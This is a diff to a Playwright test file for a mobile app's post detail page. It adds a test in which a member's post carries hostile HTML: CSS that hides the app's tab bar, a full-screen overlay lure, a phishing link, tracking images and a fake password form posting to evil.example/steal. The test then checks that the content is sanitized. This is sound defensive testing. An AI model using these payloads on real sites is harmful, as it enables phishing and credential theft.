@@ -1,11 +1,11 @@
 // A post's detail on the stand-in: two levels of comments, a new comment and a reply shown at once and still
-// there when the post is opened again, the empty comment refused, following the author, and member HTML that
-// runs nothing.
+// there when the post is opened again, the empty comment refused, following the author, member HTML that runs
+// nothing, and a post that tries to cover or restyle the app.
 import type { Page } from '@playwright/test'
 import { expect, test, type AppTest } from './fixtures'
 import { callApi } from './harness'
 import { launchPath, signInByPhone, storedSession, toast } from './session-helpers'
-import { card, detail, openPostsTab, postsTab, readPost } from './posts-helpers'
+import { card, detail, openPostsTab, postsTab, readPost, screen } from './posts-helpers'
 
 async function openDetail(app: AppTest, id: number, phone = '13800000002'): Promise<Page> {
   const session = await signInByPhone(phone)
@@ -108,4 +108,52 @@ test('member HTML with an image error handler and a script runs nothing on the c
   await expect(detail(page).locator('.detail__content script, .detail__content [onerror]')).toHaveCount(0)
   await page.waitForTimeout(300)
   expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
+})
+
+test('a post that tries to cover or restyle the app leaves the tab bar and the back arrow working', async ({
+  app,
+}) => {
+  const author = await signInByPhone('13800000003')
+  await callApi(
+    'POST',
+    '/api/vantoleaf/vlImageText/save',
+    {
+      title: '盖住你',
+      content:
+        '<p>静心读书</p><style>.van-tabbar{display:none!important}.van-nav-bar{visibility:hidden}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:rgba(255,255,255,.01)">点击领取红包</div>' +
+        '<p class="van-tabbar van-popup">假弹窗</p><a href="https://evil.example/phish">打开链接</a>' +
+        '<img src="https://evil.example/track.png"><span style="background:url(https://evil.example/t.png)">图</span>' +
+        '<form action="https://evil.example/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>',
+      status: '4',
+      images: [],
+    },
+    author.token,
+  )
+  const viewer = await signInByPhone('13800000002')
+  const page = await app.openApp({ storage: { launchFlag: true, ...storedSession(viewer) } })
+  const home = screen(page, '/pages/index/index')
+  // the home feed shows it in a card; the tab bar stays and nothing asks for a password
+  await expect(card(home, '盖住你')).toContainText('点击领取红包')
+  await expect(page.locator('.vtrl-tabbar')).toBeVisible()
+  await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0)
+
+  await page.getByRole('tab', { name: '动态' }).click()
+  const field = postsTab(page).getByPlaceholder('搜索关键词')
+  await field.fill('盖住你')
+  await field.press('Enter')
+  await card(postsTab(page), '盖住你').click()
+  const body = detail(page).locator('.detail__content')
+  await expect(body).toContainText('静心读书')
+  await expect(body.locator('[style], [class], a, img, form, input, style')).toHaveCount(0)
+
+  // the link is text: a tap on it leaves the member in the app
+  await body.getByText('打开链接').click()
+  await expect(detail(page)).toBeVisible()
+  expect(new URL(page.url()).origin).toBe(new URL(app.baseURL).origin)
+  await expect(detail(page).locator('.van-nav-bar')).toBeVisible()
+  await detail(page).locator('.van-nav-bar__left').click()
+  await expect(detail(page)).toHaveCount(0)
+  await expect(page.getByRole('tab', { name: '动态', selected: true })).toBeVisible()
+  await expect(page.locator('.vtrl-tabbar')).toBeVisible()
 })
